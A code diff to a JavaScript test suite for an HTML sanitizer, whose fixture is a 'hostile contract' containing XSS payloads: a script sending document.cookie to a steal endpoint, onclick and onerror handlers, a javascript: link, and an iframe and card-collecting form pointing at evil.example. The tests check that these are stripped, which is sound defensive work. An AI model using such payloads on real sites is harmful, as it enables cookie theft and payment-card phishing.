@@ -8,7 +8,7 @@ const HOSTILE_CONTRACT = `
 <p onclick="steal()">Clause <strong>1</strong>: the <em>buyer</em> pays <u>in full</u>.</p>
 <script>fetch('/steal?c=' + document.cookie)</script>
 <p><a href="javascript:alert(1)">Read the annex</a> and <a href="https://example.org/annex">the real annex</a>.</p>
-<img src="/static/contract/seal.png" alt="seal" onerror="steal()">
+<img src="/uploads/5ea15ea15ea15ea15ea15ea15ea15ea1.png" alt="seal" onerror="steal()">
 <iframe src="https://evil.example/frame"></iframe>
 <form action="https://evil.example/collect"><input name="card"><button>Pay</button></form>
 <style>body { display: none }</style>
@@ -33,9 +33,10 @@ describe('sanitizeHtml on a hostile contract', () => {
     expect(clean).not.toContain('evil.example')
   })
 
-  it('drops event handler and style attributes and javascript: addresses', () => {
+  it('drops event handler attributes, styles that place a box and javascript: addresses', () => {
     const attributes = [...doc.querySelectorAll('*')].flatMap((element) => [...element.attributes].map((attribute) => attribute.name))
-    expect(attributes.filter((name) => name.startsWith('on') || name === 'style')).toEqual([])
+    expect(attributes.filter((name) => name.startsWith('on'))).toEqual([])
+    expect(doc.querySelector('div')?.getAttribute('style')).toBe('background-color: rgb(255, 255, 255)')
     expect(clean.toLowerCase()).not.toContain('javascript:')
   })
 
@@ -46,7 +47,7 @@ describe('sanitizeHtml on a hostile contract', () => {
       ['Read the annex', null],
       ['the real annex', 'https://example.org/annex'],
     ])
-    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/static/contract/seal.png')
+    expect(doc.querySelector('img')?.getAttribute('src')).toBe('/uploads/5ea15ea15ea15ea15ea15ea15ea15ea1.png')
     expect(doc.body.textContent).toContain('Cover')
   })
 
